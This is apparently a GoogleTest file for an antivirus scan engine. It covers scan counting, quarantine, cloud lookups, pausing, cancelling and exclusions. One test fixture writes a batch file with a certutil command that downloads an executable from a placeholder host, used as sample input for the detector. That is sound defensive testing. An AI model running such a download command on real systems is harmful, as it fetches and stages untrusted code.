#include "engine/scan_run.h"

#include <fstream>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <thread>
#include <unistd.h>

#include "db/database.h"
#include "db/exclusions.h"
#include "db/findings.h"
#include "engine/ai.h"
#include "engine/cache.h"
#include "engine/scan_workers.h"
#include "engine/yara.h"
#include "harmful_files.h"
#include "private_folder.h"
#include "quarantine/quarantine.h"
#include "soon.h"
#include "test_clock.h"
#include "without_privileges.h"
#include "zip_fixture.h"

namespace {

using namespace std::chrono_literals;
using state::ScanStatus;
using testing::ElementsAre;
using testing::SizeIs;
using testing::UnorderedElementsAreArray;

class ScanRun : public testing::Test {
 protected:
  void SetUp() override { std::filesystem::create_directory(files_); }

  std::string write(const std::string& name, const std::string& content) {
    std::ofstream(files_ / name) << content;
    return files_ / name;
  }

  /// As whoever starts a scan does it.
  std::stop_token begin(const std::string& type) {
    const auto scan = state_.scan.lock_anyway();
    *scan = {.status = ScanStatus::Scanning, .scan_type = type};
    scan->run = std::stop_source();
    return scan->run.get_token();
  }
  void end() { state_.scan.lock_anyway()->end(); }
  void pause() { state_.scan.lock_anyway()->pause(); }
  void resume() { state_.scan.lock_anyway()->resume(); }
  state::ScanState now() { return *state_.scan.lock_anyway(); }

  void run(const std::string& type, const std::stop_token& stop) {
    engine::run_scan({type, {{files_.native()}}}, services_, stop);
  }
  void scan(const std::string& type) { run(type, begin(type)); }

  PrivateFolder folder_;
  const std::filesystem::path files_ = folder_.path() / "files";
  TestClock clock_;
  state::AppState state_;
  std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_, clock_);
  const engine::YaraEngine rules_{folder_.path() / "rules"};
  const engine::AiEngine classifier_{folder_.path() / "models"};
  std::vector<std::filesystem::path> quarantined_;
  engine::ScanServices services_{
      state_,
      *store_,
      *cache_,
      rules_,
      classifier_,
      [](const auto&, const auto&) -> Result<engine::CloudDetections> { return engine::CloudDetections(); },
      [this](const types::Detection& found, std::string_view) {
        quarantined_.push_back(found.file);
        return true;
      }};
};

TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
  write("clean.txt", "clean");
  write("old.rar", "not looked into");
  write("run.bat", kSuspiciousScript);
  write("test\xFF.com", eicar());
  std::filesystem::create_directories(files_ / "node_modules/x");
  clock_.turn(1h);  // files of the last minute are not remembered
  scan("custom");

  const state::ScanState done = now();
  EXPECT_EQ(done.status, ScanStatus::Completed);
  EXPECT_EQ(done.progress, 100);
  EXPECT_EQ(done.current_file, "Scan complete");
  EXPECT_EQ(done.files_scanned, 4u);
  EXPECT_EQ(done.not_checked, 1u);
  EXPECT_EQ(done.unchanged, 0u);
  EXPECT_EQ(done.skipped_folders, 1u);
  EXPECT_THAT(done.threats, SizeIs(2));
  EXPECT_THAT(done.quarantined_ids, SizeIs(1));
  EXPECT_THAT(done.reviewable_ids, SizeIs(1));
  // The real path, where its text is another one.
  EXPECT_THAT(quarantined_, ElementsAre(files_ / "test\xFF.com"));

  const auto reported = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(reported, SizeIs(1));
  EXPECT_EQ(reported[0].path, files_ / "run.bat");
  EXPECT_EQ(reported[0].action, "reported");
  EXPECT_EQ(reported[0].source, "scan:custom");
  const auto history = store_->get_scan_history(10).value();
  ASSERT_THAT(history, SizeIs(1));
  EXPECT_EQ(history[0].threats_found, 2u);
  const types::AppStats stats = store_->get_app_stats().value();
  EXPECT_EQ(stats.scans_completed, 1u);
  EXPECT_EQ(stats.threats_blocked, 1u);
  EXPECT_EQ(stats.malware_detected, 1u);

  scan("custom");
  EXPECT_EQ(now().unchanged, 3u);
  EXPECT_THAT(now().threats, SizeIs(2));
}

TEST_F(ScanRun, LooksAtAFileOnceHoweverManyPlacesHoldIt) {
  std::filesystem::create_directories(files_ / "Documents/Downloads");
  std::filesystem::create_directory_symlink(files_ / "Documents", files_ / "link");
  const std::string alone = write("Documents/a.txt", "clean");
  write("Documents/Downloads/run.bat", kSuspiciousScript);
  const std::vector<std::string> places = {files_ / "link", files_ / "Documents", alone,
                                           files_ / "Documents/Downloads"};
  engine::run_scan({"custom", places}, services_, begin("custom"));
  EXPECT_EQ(now().files_scanned, 2u);
  EXPECT_THAT(now().threats, SizeIs(1));
}

TEST_F(ScanRun, ReadsAProgramThatMayOnlyBeRunAndCountsWhatElseItCantRead) {
  using std::filesystem::perms;
  const WithoutPrivileges as_anybody;
  std::filesystem::create_directory(files_ / "excluded");
  store_->exclude_folder((files_ / "excluded").native()).value();
  const auto mode_of = [](const std::string& file) { return std::filesystem::status(file).permissions(); };
  const auto harmful = write("program", eicar()), excluded = write("excluded/program", eicar());
  const auto closed = write("closed", "");
  for (const auto& file : {harmful, excluded}) std::filesystem::permissions(file, perms(0111));
  std::filesystem::permissions(closed, perms::none);

  scan("quick");
  EXPECT_THAT(quarantined_, ElementsAre(harmful));
  EXPECT_EQ(mode_of(harmful), perms(0511)) << "or it could not be quarantined";
  EXPECT_TRUE(engine::scan_file(excluded, {}).not_checked) << "without the store it may be excluded";
  EXPECT_EQ(mode_of(excluded), perms(0111));
  EXPECT_EQ(mode_of(closed), perms::none);
  EXPECT_EQ(now().not_checked, 1u);
}

TEST_F(ScanRun, FindsAFolderAlsoWhenTooManyFilesAreOpen) {
  write("a.txt", "clean");
  rlimit usual{};
  ::getrlimit(RLIMIT_NOFILE, &usual);
  int asked = 0;
  const auto go_on = [&] {
    const OpenFile next_free(::dup(STDERR_FILENO));
    rlimit none_left = {static_cast<rlim_t>(next_free.number()), usual.rlim_max};
    ::setrlimit(RLIMIT_NOFILE, asked++ == 0 ? &none_left : &usual);
    return std::stop_token();
  };
  engine::FoundFiles files;
  engine::walk(files_, {}, files, go_on);
  EXPECT_EQ(files.count(), 1u);
}

TEST_F(ScanRun, ScansFilesWhileOthersAreStillBeingFound) {
  std::vector<std::filesystem::path> harmful;
  for (int i = 0; i < 2500; ++i) {
    const std::string folder = std::to_string(i / 1200);
    std::filesystem::create_directory(files_ / folder);
    const bool is_harmful = i % 250 == 0;
    const std::string path = write(folder + "/" + std::to_string(i), is_harmful ? eicar() : "clean");
    if (is_harmful) harmful.emplace_back(path);
  }
  scan("custom");
  EXPECT_EQ(now().files_scanned, 2500u);
  EXPECT_THAT(quarantined_, UnorderedElementsAreArray(harmful));
}

TEST_F(ScanRun, ShowsTheFilesAndNotTheirSearchWhileTheCloudThinks) {
  write("a.txt", "clean");
  state::ScanState meanwhile;
  services_.cloud = [&](const auto&, const auto&) -> Result<engine::CloudDetections> {
    meanwhile = now();
    return engine::CloudDetections();
  };
  scan("custom");
  EXPECT_EQ(meanwhile.current_file, files_ / "a.txt");
  EXPECT_EQ(meanwhile.files_scanned, 1u);
  EXPECT_EQ(meanwhile.progress, 99);
}

TEST_F(ScanRun, ALateAnswerOfTheCloudDoesNotHideThatTheFileIsInQuarantine) {
  const std::string path = write("a.txt", "bad");
  quarantine::QuarantineVault vault(folder_.path());
  services_.cloud = [&](const auto& digests, const auto&) -> Result<engine::CloudDetections> {
    const types::Detection found = {
        engine::new_threat(path, "Bad", "high", "Malware", types::Verdict::Malicious), digests.back(), path};
    EXPECT_TRUE(quarantine::quarantine_threat(found, "realtime", *store_, vault));
    return engine::CloudDetections({{.hash = digests.front(), .known = true}});
  };
  scan("custom");
  EXPECT_THAT(now().threats, SizeIs(1));
  EXPECT_EQ(store_->findings()->front().state, db::FindingState::Quarantined);
}

TEST_F(ScanRun, LeavesAFindingOpenThatIsNewerThanItsLookAtTheFile) {
  std::vector<std::string> places = {files_ / "first"};
  for (int i = 0; i < 100; ++i) places.push_back(files_ / std::to_string(i));  // they are searched for long
  for (const std::string& place : places) std::filesystem::create_directory(place);
  for (int i = 0; i < 1000; ++i) write("first/" + std::to_string(i), "");
  const std::stop_token stop = begin("custom");
  std::jthread scan([&] { engine::run_scan({"custom", places}, services_, stop); });
  while (!now().current_file.ends_with("1000 found") && now().status == ScanStatus::Scanning) {
    std::this_thread::sleep_for(1ms);
  }
  std::this_thread::sleep_for(50ms);
  const auto found =
      engine::new_threat(files_ / "first/0", "New", "high", "Malware", types::Verdict::Suspicious);
  store_->insert_threat(found, "realtime", "reported").value();
  scan.join();
  EXPECT_EQ(now().files_scanned, 1000u);
  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(1));
}

TEST_F(ScanRun, HeedsWhatThePersonAllowsAfterTheLookAtTheFile) {
  write("1.com", eicar());
  write("2.com", eicar());
  services_.quarantine = [&](const types::Detection& found, std::string_view) {
    quarantined_.push_back(found.file);
    return store_->exclude_folder(files_.native()).ok();
  };
  scan("custom");
  EXPECT_THAT(quarantined_, SizeIs(1));
  EXPECT_THAT(now().threats, SizeIs(1));
}

TEST_F(ScanRun, AFileThatIsQuarantinedWhileTheCloudThinksWaitsForNobody) {
  const std::string path = write("a.exe", "bad");
  services_.cloud = [&](const auto& digests, const auto&) -> Result<engine::CloudDetections> {
    const auto taken = engine::new_threat(path, "Bad", "high", "Malware", types::Verdict::Malicious);
    std::filesystem::remove(path);
    store_->insert_quarantine_item({.id = taken.id, .original_path = path}).value();
    store_->insert_threat(taken, "realtime", "quarantined").value();
    store_->finish_quarantine(taken.id, times::rfc3339(times::now())).value();
    return engine::CloudDetections({{.hash = digests[0], .known = true}});
  };
  scan("custom");
  EXPECT_THAT(now().quarantined_ids, SizeIs(1));
  EXPECT_THAT(now().reviewable_ids, SizeIs(0));
  EXPECT_EQ(store_->findings()->front().state, db::FindingState::Quarantined);
}

TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
  const std::string clean = write("clean.txt", "clean");
  const std::string secret =
      write("secret.zip", zip_fixture({{.name = "a", .content = "b", .says_encrypted = true}}));
  for (const std::string& path : {clean, secret}) {
    types::ThreatInfo found = engine::new_threat(path, "Old", "high", "Malware", types::Verdict::Suspicious);
    store_->insert_threat(found, "scan:full", "reported").value();
  }
  ASSERT_THAT(store_->unresolved_findings().value(), SizeIs(2));
  scan("recheck");
  const auto open = store_->unresolved_findings().value();
  ASSERT_THAT(open, SizeIs(1));
  EXPECT_EQ(open[0].path, secret);
  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
}

TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
  write("one.bat", kSuspiciousScript);
  write("two.bat", "certutil -urlcache -split -f http://x.invalid/b b.exe\r\n");
  scan("custom");
  const auto found = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(found, SizeIs(2));
  scan("recheck");
  const auto again = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(again, SizeIs(2));
  for (const auto& before : found) {
    const auto same = std::ranges::find(again, before.id, &db::ThreatLogEntry::id);
    ASSERT_NE(same, again.end());
    EXPECT_GT(same->detected_at, before.detected_at) << "a company that is joined later hears of it";
    EXPECT_EQ(same->source, "scan:custom");
    EXPECT_TRUE(now().reviewable_ids.contains(before.id));
  }
}

TEST_F(ScanRun, AFileKeepsItsReportWhileItWaitsAsItWasFound) {
  const std::string path = write("one.bat", kSuspiciousScript);
  const auto scanned = [&] {
    scan("custom");
    const db::ThreatLogEntry last = store_->findings()->at(0).entry;
    EXPECT_TRUE(now().reviewable_ids.contains(last.id));
    return last;
  };
  const auto rows = [&] { return store_->threat_log_rows(db::ThreatFilter::Everything, 10)->size(); };
  const db::ThreatLogEntry first = scanned(), second = scanned();
  EXPECT_EQ(second.id, first.id);
  EXPECT_GT(second.detected_at, first.detected_at);
  EXPECT_EQ(rows(), 1u);

  const auto modified = std::filesystem::last_write_time(path);
  write("one.bat", std::string(kSuspiciousScript) + "rem changed");
  std::filesystem::last_write_time(path, modified);
  const db::ThreatLogEntry changed = scanned();
  EXPECT_NE(changed.id, first.id) << "another file, whatever its time says";
  EXPECT_EQ(scanned().id, changed.id);

  store_->mark_threat_allowed(changed.id).value();
  EXPECT_NE(scanned().id, changed.id) << "somebody has decided on that one";
  EXPECT_EQ(rows(), 3u);

  // A clock that ran ahead.
  db::Sqlite::open(folder_.path() / "quelvane.db", 1s)
      ->run("UPDATE threat_log SET detected_at = '2999'")
      .value();
  EXPECT_LT(scanned().detected_at, "2999");

  // Of a monitor's report nobody knows the content.
  db::Sqlite::open(folder_.path() / "quelvane.db", 1s)->run("UPDATE threat_log SET sha256 = NULL").value();
  scanned();
  EXPECT_EQ(rows(), 3u);
}

TEST_F(ScanRun, JoinsAReportThatIsNewerThanItsLookAtTheFile) {
  write("one.bat", kSuspiciousScript);
  scan("custom");
  types::ThreatInfo found = now().threats.at(0);
  found.id = "newer";
  found.detected_at = times::rfc3339(times::now() + 1min);
  store_->insert_threat(found, "realtime", "reported").value();
  scan("custom");
  EXPECT_TRUE(now().reviewable_ids.contains("newer"));
  const auto log = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(log, SizeIs(2));
  EXPECT_EQ(log[0].id, "newer");
  EXPECT_EQ(store_->findings()->at(0).entry.id, "newer");
}

TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
  write("one.bat", kSuspiciousScript);
  const std::string twin = write("twin.bat", kSuspiciousScript);
  scan("custom");
  const auto trusted = now().reviewable_ids;
  ASSERT_THAT(trusted, SizeIs(2));
  store_->add_exclusion("file", twin, trusted.begin()->second.sha256).value();
  write("other.bat", std::string(kSuspiciousScript) + "rem other");
  scan("recheck");
  const auto open = store_->unresolved_findings().value();
  ASSERT_THAT(open, SizeIs(1));
  EXPECT_EQ(open[0].path, files_ / "other.bat");

  store_->exclude_folder(files_.native()).value();
  scan("recheck");
  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(0));
  for (const auto& row : store_->threat_log_rows(db::ThreatFilter::Everything, 10).value()) {
    EXPECT_EQ(row.action, "allowed");
  }
}

TEST_F(ScanRun, AFileThatChangesWhileTheCloudIsAskedKeepsItsFinding) {
  write("one.bat", kSuspiciousScript);
  scan("custom");
  write("one.bat", "clean");
  services_.cloud = [&](const auto&, const auto&) -> engine::CloudAnswer {
    std::this_thread::sleep_for(20ms);  // a file's times are no finer
    write("one.bat", kSuspiciousScript);
    return Result(engine::CloudDetections());
  };
  scan("custom");
  EXPECT_THAT(now().threats, SizeIs(0));
  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(1));
}

TEST_F(ScanRun, FindsFilesAgainWhoseNamesAreNoValidText) {
  std::filesystem::create_directory(files_ / "f\xFC");
  const std::vector<std::string> names = {"f\xFC/run.bat", "m\xFCller.bat", "m\xFDller.bat"};
  for (const std::string& name : names) write(name, kSuspiciousScript);
  scan("custom");
  const auto waiting = [&] {
    std::vector<std::string> paths;
    for (const auto& finding : store_->unresolved_findings().value()) paths.push_back(finding.path);
    return paths;
  };
  EXPECT_THAT(waiting(),
              testing::UnorderedElementsAre(files_ / names[0], files_ / names[1], files_ / names[2]));
  write(names[1], "clean");
  scan("recheck");
  EXPECT_THAT(waiting(), testing::UnorderedElementsAre(files_ / names[0], files_ / names[2]));
  store_->exclude_folder((files_ / "f\xFC").native()).value();
  scan("recheck");
  EXPECT_THAT(waiting(), ElementsAre(files_ / names[2]));
}

TEST_F(ScanRun, ACancelledScanWritesNothingIntoTheNext) {
  for (int i = 0; i < 200; ++i) write(std::to_string(i), "clean " + std::to_string(i));
  write("run.bat", kSuspiciousScript);
  for (int round = 0; round < 50; ++round) {
    std::jthread old([&, stop = begin("custom")] { run("custom", stop); });
    std::this_thread::sleep_for(round * 200us);
    end();
    while (now().is_under_way()) std::this_thread::sleep_for(1ms);  // it was about to complete
    const auto stop = begin("recheck");
    const std::size_t reported = store_->threat_log_rows(db::ThreatFilter::Everything, 500).value().size();
    old.join();
    const state::ScanState fresh = now();
    ASSERT_EQ(fresh.status, ScanStatus::Scanning);
    ASSERT_TRUE(fresh.current_file.empty() && fresh.threats.empty() && fresh.files_scanned == 0);
    ASSERT_LE(store_->threat_log_rows(db::ThreatFilter::Everything, 500).value().size(), reported + 1);
    run("recheck", stop);
    ASSERT_EQ(now().status, ScanStatus::Completed);
    ASSERT_EQ(now().files_scanned, 201u);
    ASSERT_THAT(now().threats, SizeIs(1));
  }
}

TEST_F(ScanRun, APausedScanStandsStillUntilItGoesOnOrEnds) {
  for (int i = 0; i < 500; ++i) write(std::to_string(i), "clean " + std::to_string(i));
  const std::stop_token stop = begin("custom");
  pause();
  std::jthread paused([&] { run("custom", stop); });
  std::this_thread::sleep_for(300ms);
  EXPECT_EQ(now().files_scanned, 0u);
  EXPECT_EQ(now().status, ScanStatus::Paused);
  resume();
  paused.join();
  EXPECT_EQ(now().status, ScanStatus::Completed);

  const std::stop_token second = begin("custom");
  pause();
  paused = std::jthread([&] { run("custom", second); });
  std::this_thread::sleep_for(50ms);
  end();
  paused.join();
  EXPECT_EQ(now().status, ScanStatus::Cancelled);
  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(1));
}

TEST_F(ScanRun, APausedScanQuarantinesNothing) {
  for (int i = 0; i < 5; ++i) write(std::to_string(i), eicar());
  std::atomic<int> taken = 0;
  services_.quarantine = [&](const auto&, auto) {
    pause();
    return ++taken > 0;
  };
  std::jthread scan([&, stop = begin("custom")] { run("custom", stop); });
  while (taken == 0) std::this_thread::yield();
  std::this_thread::sleep_for(50ms);
  EXPECT_EQ(taken, 1);
  resume();
  while (taken == 1) std::this_thread::yield();
  end();
}

TEST_F(ScanRun, APauseInTheMiddleOfAFileLetsGoOfItAndBeginsItAnew) {
  for (int i = 0; i < 4; ++i) std::filesystem::resize_file(write(std::to_string(i), ""), 90'000'000);
  const auto open_here = [&] {
    return std::ranges::count_if(std::filesystem::directory_iterator("/proc/self/fd"), [&](const auto& file) {
      std::error_code closed;
      return std::filesystem::read_symlink(file, closed).native().starts_with(files_.native());
    });
  };
  std::jthread scan([&, stop = begin("custom")] { run("custom", stop); });
  while (open_here() == 0) std::this_thread::yield();
  pause();
  EXPECT_TRUE(soon([&] { return open_here() == 0; }));
  EXPECT_EQ(now().status, ScanStatus::Paused);
  resume();
  scan.join();
  EXPECT_EQ(now().files_scanned, 4u);
  EXPECT_EQ(now().not_checked, 0u);
}

TEST_F(ScanRun, CompletesWithWhatIsKnownWhenItIsEndedWhileTheCloudThinks) {
  write("run.bat", kSuspiciousScript);
  write("a.txt", "clean");
  services_.cloud = [](const auto&, const std::stop_token& stop) -> Result<engine::CloudDetections> {
    while (!stop.stop_requested()) std::this_thread::sleep_for(1ms);
    return error::config("stopped");
  };
  std::jthread scan([&, stop = begin("custom")] { run("custom", stop); });
  ASSERT_TRUE(soon([&] { return now().cloud_left == 1; }));
  pause();
  EXPECT_EQ(now().status, ScanStatus::Scanning);
  end();
  scan.join();
  end();  // as with a double click
  EXPECT_EQ(now().status, ScanStatus::Completed);
  EXPECT_EQ(now().cloud_unchecked, 1u);
  EXPECT_THAT(now().threats, SizeIs(1));
  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(1));
}

TEST_F(ScanRun, CountsNoFileThatIsExcluded) {
  std::filesystem::create_directory(files_ / "mine");
  write("mine/a.zip", "");
  write("b.txt", "clean");
  store_->exclude_folder((files_ / "mine").native()).value();
  scan("custom");
  EXPECT_EQ(now().files_scanned, 1u);
  EXPECT_EQ(now().not_checked, 0u);
}

TEST(ScanWorkers, SpreadFilesThatTakeLongOverAllThreadsAndKeepTheirOrder) {
  const unsigned threads = std::max(1u, std::thread::hardware_concurrency());
  constexpr uint64_t kFiles = 64;
  std::atomic<unsigned> busy = 0;
  std::atomic<bool> were_all_busy = false;
  engine::ScanWorkers workers([&](auto files, uint64_t number, const auto&) -> std::size_t {
    if (files.size() > 1) return number == 0 ? 1 : 0;  // all but the first take long
    if (++busy == threads) were_all_busy = true;
    EXPECT_TRUE(soon([&] { return were_all_busy.load(); }));
    --busy;
    return 1;
  });
  engine::FoundFiles files;
  files.enter("/");
  for (uint64_t i = 0; i < kFiles; ++i) files.add(std::to_string(i));
  workers.add(std::move(files));
  workers.end();
  ASSERT_TRUE(workers.start().ok());
  uint64_t given = 0;
  for (auto done = workers.next({}); !done.empty(); done = workers.next({})) {
    for (const auto& file : done) EXPECT_EQ(file.path, "/" + std::to_string(given++));
  }
  EXPECT_EQ(given, kFiles);
}

}  // namespace
